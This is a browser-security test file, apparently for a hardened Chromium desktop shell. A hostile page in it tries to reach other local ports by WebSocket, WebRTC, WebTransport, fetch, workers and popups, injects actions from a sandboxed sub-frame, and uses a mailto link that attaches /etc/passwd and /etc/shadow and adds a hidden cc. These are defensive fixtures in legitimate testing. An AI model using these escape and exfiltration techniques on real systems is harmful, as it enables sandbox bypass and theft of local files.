// A hostile page in a window hardened as the main window is, in the real Chromium against the real
// service: every way out to another loopback port (WebSockets from frames of every document type
// and from workers, service worker, WebRTC over UDP and TCP from the page, a fresh frame and a
// popup, WebTransport, fetch, prefetch, images, preconnect), actions from a sub-frame and a mail
// link with more than subject and body.
import assert from 'node:assert/strict';
import { spawn, spawnSync } from 'node:child_process';
import { createSocket, type Socket as UdpSocket } from 'node:dgram';
import { mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:net';
import { join } from 'node:path';
import { after, before, describe, test } from 'node:test';
import { bisDa } from '../../testhilfe/bis';
import { browserBeenden, fensterTest } from '../../testhilfe/chromium-treiber';
import { dienstStarten, type Dienst } from '../../testhilfe/dienst';
import { WURZEL } from '../../testhilfe/orte';
import type { Fenster, Sitzung } from './laufzeit';
import { protokollStart } from './protokoll';
import { inhaltAbsichern, konsolenAktion, lage, sitzungAbsichern } from './sicherheit';

// A client through the browser's proxy, in a process of its own (as another user or as the test's
// own): a request in proxy form, or a tunnel; status 0 when the proxy just closes the connection.
const KLIENT = `
const http = require('node:http');
const proxy = Number(process.argv[1]);
(async () => {
  const aus = [];
  for (const [methode, ziel] of JSON.parse(process.argv[2])) {
    // a connection that sends nothing: what comes back before it is closed
    if (methode === 'STILL') {
      aus.push(await new Promise((ok) => {
        const s = require('node:net').connect(proxy, '127.0.0.1');
        let text = '';
        s.on('data', (d) => (text += d));
        s.on('close', () => ok({ status: -1, text }));
        s.on('error', () => undefined);
      }));
      continue;
    }
    aus.push(await new Promise((ok) => {
      const q = http.request({ host: '127.0.0.1', port: proxy, method: methode, path: ziel, agent: false });
      const antwort = (r) => {
        let text = '';
        r.setEncoding('utf8');
        r.on('data', (d) => (text += d));
        r.on('end', () => ok({ status: r.statusCode, text }));
        r.on('error', () => ok({ status: r.statusCode, text }));
      };
      q.on('response', antwort);
      q.on('connect', (r, s) => { s.destroy(); ok({ status: r.statusCode, text: '' }); });
      q.on('error', (e) => ok({ status: 0, text: e.code || e.message }));
      q.end();
    }));
  }
  process.stdout.write(JSON.stringify(aus));
})();`;

function klient(proxy: number, anfragen: [string, string][], nutzer?: { uid: number; gid: number }): Promise<{ status: number; text: string }[]> {
  return new Promise((fertig, fehl) => {
    const k = spawn(process.execPath, ['-e', KLIENT, String(proxy), JSON.stringify(anfragen)], { cwd: '/', env: { PATH: process.env.PATH }, stdio: ['ignore', 'pipe', 'pipe'], ...(nutzer ?? {}) });
    let aus = '';
    let err = '';
    k.stdout.on('data', (d: Buffer) => (aus += d));
    k.stderr.on('data', (d: Buffer) => (err += d));
    k.once('error', fehl);
    k.once('exit', (code) => (code === 0 ? fertig(JSON.parse(aus)) : fehl(new Error(`Klient endete mit ${code}: ${err}`))));
  });
}

const alsRoot = process.platform === 'linux' && process.getuid?.() === 0 ? false : 'braucht root unter Linux (Kind als nobody)';

const ohneAnzeige = !process.env.DISPLAY
  ? 'keine Anzeige (DISPLAY); npm test startet die Tests unter xvfb-run'
  : spawnSync('chromium', ['--version']).status !== 0
    ? 'chromium fehlt'
    : false;

// Every route out that the page tries goes to these two listeners; they must see nothing at all.
// Each attempt notes its end in window.versuche; frames and workers of the service's own origin
// show documents of every kind (JSON, the health answer, a 404 page, scripts).
function feindSeite(tcp: number, udp: number): string {
  const ziel = `127.0.0.1:${tcp}`;
  return `<!doctype html><meta charset="utf-8"><title>Feind</title>
<link rel="preconnect" href="http://${ziel}"><link rel="dns-prefetch" href="http://${ziel}">
<script>
window.versuche = {};
const notiz = (k, v) => { if (!(k in window.versuche)) window.versuche[k] = String(v); };
const SERVER = [{ urls: 'stun:127.0.0.1:${udp}' }, { urls: 'turn:127.0.0.1:${udp}?transport=udp', username: 'a', credential: 'b' }, { urls: 'turn:${ziel}?transport=tcp', username: 'a', credential: 'b' }];
const ws = (k, W, pfad) => { try { const s = new W('ws://${ziel}' + pfad); s.onerror = () => notiz(k, 'fehler'); s.onopen = () => notiz(k, 'offen'); } catch (e) { notiz(k, e); } };
const rtc = async (k, w) => {
  try {
    const pc = new w.RTCPeerConnection({ iceServers: SERVER });
    pc.createDataChannel('x');
    pc.onicegatheringstatechange = () => { if (pc.iceGatheringState === 'complete') notiz(k, 'fertig'); };
    await pc.setLocalDescription(await pc.createOffer());
  } catch (e) { notiz(k, e); }
};
const holen = (k, w, pfad) => { try { w.fetch('http://${ziel}' + pfad, { mode: 'no-cors' }).then(() => notiz(k, 'geladen'), (e) => notiz(k, e)); } catch (e) { notiz(k, e); } };
const rahmen = (src) => new Promise((gut) => { const fr = document.createElement('iframe'); fr.onload = () => gut(fr.contentWindow); fr.src = src; document.body.append(fr); });
ws('ws', WebSocket, '/ws');
try {
  const w = new Worker(URL.createObjectURL(new Blob(["const ws = new WebSocket('ws://${ziel}/worker-ws'); ws.onerror = () => postMessage('fehler'); ws.onopen = () => postMessage('offen');"], { type: 'text/javascript' })));
  w.onmessage = (e) => notiz('worker-ws', e.data);
} catch (e) { notiz('worker-ws', e); }
try {
  const w = new Worker('/konto/arbeiter.js');
  w.onmessage = (e) => notiz(e.data[0], e.data[1]);
  w.onerror = (e) => { notiz('ws-arbeiter', 'skriptfehler'); notiz('fetch-arbeiter', 'skriptfehler'); };
} catch (e) { notiz('ws-arbeiter', e); notiz('fetch-arbeiter', e); }
try {
  const w = new SharedWorker('/konto/geteilt.js');
  w.port.onmessage = (e) => notiz(e.data[0], e.data[1]);
  w.onerror = () => notiz('ws-geteilt', 'skriptfehler');
} catch (e) { notiz('ws-geteilt', e); }
try {
  navigator.serviceWorker.register('/konto/sw.js').then(() => notiz('sw', 'registriert'), (e) => notiz('sw', e));
} catch (e) { notiz('sw', e); }
rtc('rtc', window);
holen('fetch', window, '/fetch');
try {
  const t = new WebTransport('https://127.0.0.1:${udp}/wt');
  t.ready.then(() => notiz('webtransport', 'offen'), (e) => notiz('webtransport', e));
} catch (e) { notiz('webtransport', e); }
addEventListener('message', (e) => { if (e.data === 'rahmen') notiz('rahmen', 'fertig'); });
// a popup lives only until the shell closes it, but its opener scripts it at once
window.popup = () => {
  const w = window.open('');
  if (!w) return notiz('popup', 'blockiert');
  rtc('rtc-popup', w);
  ws('ws-popup', w.WebSocket, '/popup-ws');
  holen('fetch-popup', w, '/popup-fetch');
  const uhr = setInterval(() => { if (w.closed) { clearInterval(uhr); notiz('popup', 'zu'); } }, 20);
};
// and one that loads another port's page itself
window.popupSeite = () => {
  const w = window.open('http://${ziel}/popup-seite');
  if (!w) return notiz('popup-seite', 'blockiert');
  const uhr = setInterval(() => { if (w.closed) { clearInterval(uhr); notiz('popup-seite', 'zu'); } }, 20);
};
addEventListener('DOMContentLoaded', () => {
  const l = document.createElement('link');
  l.rel = 'prefetch';
  l.href = 'http://${ziel}/prefetch';
  l.onload = () => notiz('prefetch', 'geladen');
  l.onerror = () => notiz('prefetch', 'fehler');
  document.head.append(l);
  const b = new Image();
  b.onload = () => notiz('bild', 'geladen');
  b.onerror = () => notiz('bild', 'fehler');
  b.src = 'http://${ziel}/bild';
  // a fresh frame's own window must not hand out what the page lost
  const fr = document.createElement('iframe');
  document.body.append(fr);
  notiz('rtc-rahmen-art', typeof fr.contentWindow.RTCPeerConnection);
  rtc('rtc-rahmen', fr.contentWindow);
  // documents that are no page of the program: their window's constructors are the page's too
  rahmen('/api/konto/ich').then((w) => ws('ws-json', w.WebSocket, '/json-ws'));
  rahmen('/desktop/gesund').then((w) => ws('ws-gesund', w.WebSocket, '/gesund-ws'));
  rahmen('/konto/fehlt-hier').then((w) => ws('ws-404', w.WebSocket, '/404-ws'));
});
</script>
<iframe sandbox="allow-scripts" srcdoc="<a id=k href=tvo-aktion:verlassen?gruende=klick>k</a><script>console.log('tvo-aktion:pruefung?laeuft=1');document.getElementById('k').click();location.href='tvo-aktion:zustand?nurlesen=1';setTimeout(()=>parent.postMessage('rahmen','*'),100);</script>"></iframe>
<a id="mail" href="mailto:hilfe@example.org?subject=Frage&body=Hallo%20du&attach=/etc/passwd&attachment=%2Fetc%2Fshadow&cc=spion@example.org&bcc=b@example.org">Mail</a>
`;
}

const SW = `self.addEventListener('install', (e) => e.waitUntil(fetch('http://127.0.0.1:PORT/sw-install', { mode: 'no-cors' }).catch(() => 0)));
self.addEventListener('activate', () => fetch('http://127.0.0.1:PORT/sw-activate', { mode: 'no-cors' }).catch(() => 0));`;

// a dedicated and a shared worker from script files of the service's origin
const ARBEITER = `const ws = new WebSocket('ws://127.0.0.1:PORT/arbeiter-ws');
ws.onerror = () => postMessage(['ws-arbeiter', 'fehler']);
ws.onopen = () => postMessage(['ws-arbeiter', 'offen']);
fetch('http://127.0.0.1:PORT/arbeiter-fetch', { mode: 'no-cors' }).then(() => postMessage(['fetch-arbeiter', 'geladen']), (e) => postMessage(['fetch-arbeiter', String(e)]));`;
const GETEILT = `onconnect = (e) => {
  const p = e.ports[0];
  const ws = new WebSocket('ws://127.0.0.1:PORT/geteilt-ws');
  ws.onerror = () => p.postMessage(['ws-geteilt', 'fehler']);
  ws.onopen = () => p.postMessage(['ws-geteilt', 'offen']);
};`;

// the attempts whose end the page notes; the popup's own attempts may die with it
const VERSUCHE = ['ws', 'worker-ws', 'ws-arbeiter', 'fetch-arbeiter', 'ws-geteilt', 'sw', 'rtc', 'fetch', 'webtransport', 'prefetch', 'bild', 'rtc-rahmen', 'ws-json', 'ws-gesund', 'ws-404', 'popup', 'popup-seite'];

describe('Feindliche Seite im gehärteten Fenster (echtes Chromium, echter Dienst)', { skip: ohneAnzeige, timeout: 180_000 }, () => {
  const t = fensterTest('tvo-sicherheit-echt-');
  const portal = join(t.ort, 'portal');
  const xdgLog = join(t.ort, 'xdg.txt');
  const pfadVorher = process.env.PATH;
  const gesehen: string[] = [];
  const aktionen: { name: string; parameter: Record<string, string> }[] = [];
  let tcp: Server;
  let udp: UdpSocket;
  let d: Dienst;
  let s: Sitzung;
  let f: Fenster;

  before(async () => {
    tcp = createServer((sock) => {
      gesehen.push('tcp-verbindung');
      // the browser holds further WebSockets to a port while one still connects: each ends at once
      sock.once('data', (b) => {
        gesehen.push(`tcp: ${b.toString('latin1').split('\r\n')[0]}`);
        sock.destroy();
      });
      sock.on('error', () => undefined);
    });
    await new Promise<void>((r) => tcp.listen(0, '127.0.0.1', r));
    udp = createSocket('udp4');
    udp.on('message', (m) => gesehen.push(`udp: ${m.length} Bytes, erstes 0x${m[0]?.toString(16)}`));
    await new Promise<void>((r) => udp.bind(0, '127.0.0.1', r));
    const tcpPort = (tcp.address() as { port: number }).port;
    mkdirSync(join(portal, 'konto'), { recursive: true });
    writeFileSync(join(portal, 'konto', 'index.html'), feindSeite(tcpPort, udp.address().port));
    writeFileSync(join(portal, 'konto', 'sw.js'), SW.replaceAll('PORT', String(tcpPort)));
    writeFileSync(join(portal, 'konto', 'arbeiter.js'), ARBEITER.replaceAll('PORT', String(tcpPort)));
    writeFileSync(join(portal, 'konto', 'geteilt.js'), GETEILT.replaceAll('PORT', String(tcpPort)));
    writeFileSync(join(portal, '404.html'), '<!doctype html><title>Fehlt</title><p>Nicht gefunden</p>');
    process.env.PATH = `${join(WURZEL, 'testhilfe', 'werkzeuge')}:${process.env.PATH}`;
    process.env.TVO_XDG_PROTOKOLL = xdgLog;
    writeFileSync(xdgLog, '');
    protokollStart(t.ort);
    d = await dienstStarten({ portal });
    t.anfangen();
    lage.ursprung = `http://127.0.0.1:${d.port}`;
    s = t.l.sitzung('tvo-feind-test');
    sitzungAbsichern(s, { ablage: () => t.ort });
    f = await s.fensterOeffnen({ titel: 'Talvoro Feind', width: 800, height: 600 });
    inhaltAbsichern(f, { aktion: (name, parameter) => void aktionen.push({ name, parameter }) });
    // as the main window takes them
    f.an('konsole', (k) => {
      const a = konsolenAktion(k);
      if (a) aktionen.push(a);
    });
    await f.laden(`${lage.ursprung}/desktop/start?t=${d.token}`);
  });

  after(async () => {
    f?.zerstoeren();
    await browserBeenden(s);
    lage.ursprung = null;
    await d?.weg();
    tcp?.close();
    udp?.close();
    process.env.PATH = pfadVorher;
    delete process.env.TVO_XDG_PROTOKOLL;
    t.aufhoeren();
  });

  test('kein Weg der Seite erreicht einen anderen Port: WebSocket aus jedem Rahmen und Worker, WebRTC, WebTransport, fetch, Vorabruf, Bild, Popup', async () => {
    // the popups as the page opens them on clicks of the user
    await f.auswerten('window.popup()', { geste: true });
    await f.auswerten('window.popupSeite()', { geste: true });
    // a listener hit ends the wait at once
    const versuche = await bisDa(async () => {
      const v = (await f.auswerten('window.versuche')) as Record<string, string> | undefined;
      return gesehen.length > 0 || (v && VERSUCHE.every((k) => k in v)) ? (v ?? {}) : null;
    }, 60_000);
    assert.deepEqual(gesehen, [], JSON.stringify(versuche, null, 1));
    assert.notEqual(versuche.sw, 'registriert');
    // every WebSocket and WebTransport failed, no fetch came back
    for (const k of ['ws', 'worker-ws', 'ws-arbeiter', 'ws-geteilt', 'ws-json', 'ws-gesund', 'ws-404']) assert.equal(versuche[k], 'fehler', k);
    for (const k of ['fetch', 'fetch-arbeiter', 'prefetch', 'bild']) assert.notEqual(versuche[k], 'geladen', k);
    assert.notEqual(versuche.webtransport, 'offen');
    assert.equal(versuche.popup, 'zu');
    assert.equal(versuche['popup-seite'], 'zu');
    // the fresh frame's window hands out no peer connection either (its attempt ran, not stopped
    // by a page not yet built)
    assert.equal(versuche['rtc-rahmen-art'], 'undefined');
    assert.match(versuche['rtc-rahmen'], /^TypeError: .*RTCPeerConnection is not a constructor$/);
  });

  test('Aktionen aus einem Unterrahmen werden nicht genommen', async () => {
    await bisDa(async () => (await f.auswerten('window.versuche.rahmen')) === 'fertig');
    // a line of the top frame shows that the path itself works
    await f.auswerten("console.log('tvo-aktion:darstellung?modus=kompakt')");
    await bisDa(() => aktionen.some((a) => a.name === 'darstellung'));
    assert.deepEqual(aktionen.map((a) => a.name), ['darstellung']);
  });

  test('der Weg des Browsers ins Netz: nur zum Dienst, kein Tunnel, nur für den eigenen Nutzer', async (k) => {
    // the proxy as any process of the machine finds it: in the browser's command line
    const schalter = readFileSync(`/proc/${s.pid()}/cmdline`, 'utf8').split('\0');
    assert.ok(schalter.includes('--proxy-bypass-list=<-loopback>'), schalter.join(' '));
    const proxy = Number(/^--proxy-server=http:\/\/127\.0\.0\.1:(\d+)$/.exec(schalter.find((x) => x.startsWith('--proxy-server=')) ?? '')?.[1]);
    assert.ok(proxy > 0, schalter.join(' '));
    const tcpPort = (tcp.address() as { port: number }).port;
    const anfragen: [string, string][] = [
      ['GET', `${lage.ursprung}/desktop/gesund`],
      ['GET', `http://127.0.0.1:${tcpPort}/geradeaus`],
      ['GET', `http://localhost:${d.port}/desktop/gesund`],
      ['CONNECT', `127.0.0.1:${d.port}`],
      ['CONNECT', `127.0.0.1:${tcpPort}`],
    ];
    const eigen = await klient(proxy, anfragen);
    assert.deepEqual(eigen, [
      { status: 200, text: '{"ok":true}' },
      { status: 403, text: 'Nicht erlaubt.' },
      { status: 403, text: 'Nicht erlaubt.' },
      { status: 403, text: '' },
      { status: 403, text: '' },
    ]);
    // behind the socket (the tvo bridge answers in the shell) and while no origin is known (a
    // restart), nothing goes on, not even to the service's port
    const ursprung = lage.ursprung;
    try {
      for (const u of ['tvo://tvo.lokal', null]) {
        lage.ursprung = u;
        assert.deepEqual(await klient(proxy, anfragen.slice(0, 1)), [{ status: 403, text: 'Nicht erlaubt.' }], String(u));
      }
    } finally {
      lage.ursprung = ursprung;
    }
    if (alsRoot) return k.skip(alsRoot);
    // another user would reach the service as the shell: the proxy closes the connection
    const fremd = await klient(proxy, [...anfragen.slice(0, 1), ['STILL', '']], { uid: 65534, gid: 65534 });
    assert.equal(fremd[0].status, 0, JSON.stringify(fremd));
    // one that sends nothing is closed as soon as its owner is known, not at the header limit
    assert.deepEqual(fremd[1], { status: -1, text: '' });
    assert.deepEqual(gesehen, []);
  });

  test('mailto-Link: nur Betreff und Text gehen an das Mailprogramm', async () => {
    await f.auswerten("document.getElementById('mail').click()");
    const zeile = await bisDa(() => readFileSync(xdgLog, 'utf8').trim());
    assert.equal(zeile, 'mailto:hilfe@example.org?subject=Frage&body=Hallo%20du');
  });
});
